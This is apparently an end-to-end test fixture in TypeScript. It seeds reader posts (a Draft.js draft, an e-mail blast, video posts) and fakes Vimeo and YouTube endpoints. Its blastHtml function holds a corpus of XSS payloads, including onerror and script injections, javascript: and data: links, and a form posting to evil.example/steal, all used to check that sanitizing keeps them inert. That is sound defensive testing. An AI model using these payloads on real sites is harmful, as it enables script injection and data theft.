// Posts for the readers: a draft post with every block and entity kind, an e-mail blast's HTML (with a corpus
// of hostile markup that must stay inert), and the outside video services (Vimeo's player configuration,
// YouTube's stills and embed page) answered under /vimeo and /youtube.
import type { Router } from '../router';
import type { StandInState } from '../state';
import type { CoreData } from './core';

const BASE = `http://127.0.0.1:${process.env.E2E_PORT ?? process.env.PORT ?? 4510}`;
const CDN = `${BASE}/cdn`;
const READERS_FEED = 7900;

export const readerPostIds = { draft: 9501, blast: 9502, videos: 9503 };
export const vimeoId = '76979871';
export const youtubeId = 'dQw4w9WgXcQ';

type Block = Record<string, unknown>;
const block = (key: string, type: string, text: string, extra: Partial<Block> = {}): Block => ({
  key,
  type,
  text,
  depth: 0,
  inlineStyleRanges: [],
  entityRanges: [],
  data: {},
  ...extra,
});
const atomic = (key: string, entity: number) => block(key, 'atomic', ' ', { entityRanges: [{ key: entity, offset: 0, length: 1 }] });

export const videos = {
  file: { video_type: 'file', url: `${BASE}/media/clip.wav`, width: 640, height: 360, thumbnail: `${CDN}/videos/clip.jpg` },
  youtube: { video_type: 'youtube', url: `https://youtu.be/${youtubeId}`, width: 640, height: 360 },
  vimeo: { video_type: 'vimeo', url: `https://vimeo.com/${vimeoId}`, width: 640, height: 360 },
};

// "😀 " before the ranges: offsets count UTF-16 units, so a renderer counting code points shifts every range.
const first = '😀 Hi @Bob Builder and @Cat, see example.org, the members page and Dan.';
const at = (text: string) => first.indexOf(text);

export function draftContent() {
  return {
    blocks: [
      block('b1', 'unstyled', first, {
        inlineStyleRanges: [
          { offset: at('Hi'), length: 2, style: 'BOLD' },
          { offset: at('see'), length: 3, style: 'ITALIC' },
        ],
        // Mentions before links, as the composer writes them.
        entityRanges: [
          { key: 0, offset: at('@Bob Builder'), length: '@Bob Builder'.length },
          { key: 3, offset: at('Dan'), length: 3 },
          { key: 1, offset: at('example.org'), length: 'example.org'.length },
          { key: 2, offset: at('the members page'), length: 'the members page'.length },
          { key: 4, offset: at('@Cat'), length: 4 },
        ],
      }),
      block('b2', 'header-one', 'A heading'),
      block('b3', 'unordered-list-item', 'First bullet'),
      block('b4', 'unordered-list-item', 'Second bullet'),
      block('b5', 'ordered-list-item', 'First number'),
      block('b6', 'blockquote', 'A quoted line'),
      block('b7', 'code-block', 'const answer = 42;'),
      block('b8', 'unstyled', ''),
      atomic('b9', 5),
      atomic('b10', 6),
      atomic('b11', 7),
      atomic('b12', 8),
      atomic('b13', 9),
      atomic('b14', 10),
      atomic('b15', 11),
      atomic('b16', 12),
      block('b17', 'unstyled', 'The last paragraph, after every picture, video and card.'),
    ],
    entityMap: {
      0: { type: 'LINK', mutability: 'IMMUTABLE', data: { url: '?userId=15', type: 'mention' } },
      1: { type: 'LINK', mutability: 'MUTABLE', data: { url: 'example.org' } },
      2: { type: 'LINK', mutability: 'MUTABLE', data: { url: 'https://app.example/members?userId=42&z' } },
      3: { type: 'WIDGET', mutability: 'IMMUTABLE', data: { type: 'mentions', member_id: 7 } },
      4: { type: 'LINK', mutability: 'MUTABLE', data: { url: 'https://example.org/about' } },
      5: { type: 'IMAGE', mutability: 'IMMUTABLE', data: { src: `${CDN}/pictures/plain.png` } },
      6: { type: 'IMAGE', mutability: 'IMMUTABLE', data: { src: `${CDN}/pictures/linked.png`, linkUrl: 'https://example.org/linked' } },
      7: { type: 'WIDGET', mutability: 'IMMUTABLE', data: { type: 'video', ...videos.file } },
      8: { type: 'WIDGET', mutability: 'IMMUTABLE', data: { type: 'video', ...videos.youtube } },
      9: { type: 'WIDGET', mutability: 'IMMUTABLE', data: { type: 'video', ...videos.vimeo } },
      10: {
        type: 'WIDGET',
        mutability: 'IMMUTABLE',
        data: {
          type: 'link_preview',
          linkPreview: { title: 'Nested preview', description: 'Fields under linkPreview', domain: 'example.org', image: `${CDN}/pictures/card.png`, url: 'https://example.org/nested' },
        },
      },
      11: {
        type: 'WIDGET',
        mutability: 'IMMUTABLE',
        data: { type: 'link_preview', title: 'Flat preview', description: 'Fields in data', domain: 'example.net', image: `${CDN}/pictures/card.png`, url: 'https://example.net/flat' },
      },
      12: { type: 'WIDGET', mutability: 'IMMUTABLE', data: { type: 'poll', question: 'Not drawn' } },
    },
  };
}

// Every line marked "hostile" tries to run script, leave the page or load from elsewhere; the flag
// window.__pwned must stay unset.
export function blastHtml() {
  return [
    '<h1>Monthly news</h1>',
    '<p>Hello <strong>members</strong>, here is what happened. <em>Read on.</em></p>',
    '<p><span class="mention" user-id="15"><a href="https://app.example/profile/15">@Bob Builder</a></span> joined us.</p>',
    '<p><a href="https://example.org/news" id="good-link">Read the news</a> or <a href="mailto:team@example.org">write to us</a>.</p>',
    '<ul><li>One</li><li>Two<ul><li>Nested</li></ul></li></ul>',
    `<p><img data-aload="${CDN}/pictures/wide.png" alt="Wide picture"></p>`,
    `<p><img data-aload="${CDN}/pictures/slow.png" width="300" height="150" alt="Slow picture"></p>`,
    // A picture from another host loads, as in an e-mail.
    `<img src="http://localhost:${process.env.E2E_PORT ?? process.env.PORT ?? 4510}/cdn/pixel.png" width="1" height="1" alt="">`,
    '<blockquote>A quote from a member.</blockquote>',
    '<table><tr><td>Cell</td><td>Cell</td></tr></table>',
    `<iframe src="https://www.youtube.com/embed/${youtubeId}" width="560" height="315"></iframe>`,
    '<img src="x" onerror="window.top.__pwned=1;window.__pwned=1">', // hostile
    '<script>window.top.__pwned=1;window.__pwned=1</script>', // hostile
    '<a href="javascript:window.top.__pwned=1" id="js-link">Script link</a>', // hostile
    '<a href="data:text/html,<script>parent.__pwned=1</script>" id="data-link">Data link</a>', // hostile
    '<iframe src="https://evil.example/frame"></iframe>', // hostile
    '<meta http-equiv="refresh" content="0;url=https://evil.example/">', // hostile
    '<link rel="stylesheet" href="https://evil.example/style.css">', // hostile
    '<form action="https://evil.example/steal"><input name="q"><button id="form-button">Send</button></form>', // hostile
    '<div onclick="window.__pwned=1" id="click-div">Click me</div>', // hostile
    '<svg><script>window.__pwned=1</script></svg>', // hostile
    '<p style="background:url(javascript:alert(1))">Styled</p>', // hostile
    '<math><mi>x</mi>', // hostile: never closed
    '<noscript><p>After an unclosed noscript.</p>', // hostile: never closed
    '<p>The end.</p>',
  ].join('\n');
}

function readerPost(id: number, feedId: number, extra: Record<string, unknown>) {
  return {
    id,
    feed_id: feedId,
    title: `Reader post ${id}`,
    created_at: '2024-06-02T12:00:00Z',
    creator: { id: 501, name: 'Ann Example', display_name: 'Ann Example' },
    widgets: [],
    files: [],
    post_photos: [],
    ...extra,
  };
}

export function vimeoConfig(id: string) {
  return {
    request: { files: { hls: { default_cdn: 'akfire', cdns: { akfire: { url: `${CDN}/vimeo/${id}/master.m3u8` }, other: { url: `${CDN}/wrong.m3u8` } } } } },
    video: { id: Number(id), thumbs: { 640: `${CDN}/vimeo/${id}/640.jpg`, 1280: `${CDN}/vimeo/${id}/1280.jpg` } },
  };
}

// Adds the reader posts to a feed of no group, so no group's feed or counts change.
export function seed(state: StandInState) {
  const core = state.data.core as CoreData;
  core.posts.push(
    readerPost(readerPostIds.draft, READERS_FEED, { post_type: 'quickpost', draftjs: draftContent() }),
    readerPost(readerPostIds.blast, READERS_FEED, { post_type: 'email_blast', html: blastHtml() }),
    readerPost(readerPostIds.videos, READERS_FEED, { post_type: 'quickpost', videos: [videos.file, videos.youtube, videos.vimeo, videos.file] }),
  );
}

// A second and a half of silence as 16-bit mono WAV, which the browser's video element plays. The sizes are
// chosen so that every byte is below 0x80 and the text reply carries the bytes unchanged.
function silentClip(): string {
  const dataSize = 0x7e00;
  const bytes = Buffer.alloc(44 + dataSize);
  bytes.write('RIFF', 0, 'ascii');
  bytes.writeUInt32LE(36 + dataSize, 4);
  bytes.write('WAVEfmt ', 8, 'ascii');
  bytes.writeUInt32LE(16, 16);
  bytes.writeUInt16LE(1, 20);
  bytes.writeUInt16LE(1, 22);
  bytes.writeUInt32LE(11025, 24);
  bytes.writeUInt32LE(22050, 28);
  bytes.writeUInt16LE(2, 32);
  bytes.writeUInt16LE(16, 34);
  bytes.write('data', 36, 'ascii');
  bytes.writeUInt32LE(dataSize, 40);
  return bytes.toString('latin1');
}

export function routes(router: Router<StandInState>) {
  router.get('/media', '/clip.wav', () => ({ contentType: 'audio/wav', text: silentClip() }));
  router.get('/vimeo', '/video/:id', (req) => ({
    contentType: 'text/html; charset=utf-8',
    text: `<!doctype html><body style="margin:0;background:#000;color:#fff;font:14px sans-serif">Vimeo player ${req.params.id.replace(/\D/g, '')}</body>`,
  }));
  router.get('/vimeo', '/video/:id/config', (req) =>
    /^\d+$/.test(req.params.id) ? { body: vimeoConfig(req.params.id) } : { status: 404, body: { message: 'Not found' } },
  );
  // Stills are the CDN's picture.
  router.get('/youtube', '/vi/:id/0.jpg', () => ({ status: 302, headers: { Location: `${CDN}/youtube-still.png` }, text: '' }));
  router.get('/youtube', '/embed/:id', (req) => ({
    contentType: 'text/html; charset=utf-8',
    text: `<!doctype html><body style="margin:0;background:#000;color:#fff;font:14px sans-serif">YouTube player ${req.params.id.replace(/[^\w-]/g, '')}</body>`,
  }));
}
